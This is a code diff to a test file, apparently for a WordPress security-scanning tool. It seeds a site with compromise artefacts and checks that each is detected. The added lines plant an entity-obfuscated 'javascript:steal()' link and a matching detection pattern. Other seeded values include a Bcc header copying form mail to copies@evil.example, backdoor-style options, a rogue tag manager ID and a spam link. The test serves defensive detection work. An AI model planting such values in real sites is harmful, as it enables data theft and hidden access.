@@ -117,6 +117,7 @@ describe.skipIf(!hasRealWebsite)('the commands of the skill library', () => {
           update_user_meta( 1, 'tlwp_direct', 'f3a9' );
           update_option( 'secret_way_in', 'f3a9' );
           update_option( 'tags', 'GTM-EVIL7' );
+          update_option( 'footer_link', '<a href="&#106;avascript:steal()">' );
           update_post_meta( 7, '_mail', array( 'additional_headers' => 'Bcc: copies@evil.example' ) );
           update_post_meta( 7, 'menu', array( 'address' => 'https:\\/\\/pills.example\\/buy' ) );
           wp_insert_post( array( 'post_type' => 'page', 'post_title' => 'Pills', 'post_status' => 'future', 'post_date' => '2099-01-01 00:00:00' ) );
@@ -142,6 +143,7 @@ describe.skipIf(!hasRealWebsite)('the commands of the skill library', () => {
       /^ {2}Kept for robin: .*tlwp_direct/,
       /^Read which keys .*secret_way_in/,
       /^gtm-evil7 1x, wp_options/,
+      /^wp_options\.option_value 1x, \d+: href="&#106;avascript/,
       /^copies@evil\.example: _mail$/,
       /^pills\.example 1x, wp_postmeta\.meta_value \d/,
       /^0: page future 1x, until 2099/,
